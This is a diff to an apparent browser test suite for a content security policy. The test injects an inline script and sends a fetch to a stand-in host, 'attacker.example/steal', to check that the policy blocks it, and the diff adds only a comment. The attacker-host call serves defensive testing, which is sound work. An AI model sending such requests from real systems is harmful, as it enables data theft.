@@ -18,6 +18,7 @@ test.describe('content security policy', () => {
       const s = document.createElement('script');
       s.textContent = 'window.__injected = true';
       document.body.append(s);
+      // The policy refuses the request; only whether the script ran is the question.
       await fetch('https://attacker.example/steal').catch(() => undefined);
       return (window as unknown as { __injected?: boolean }).__injected === true;
     });
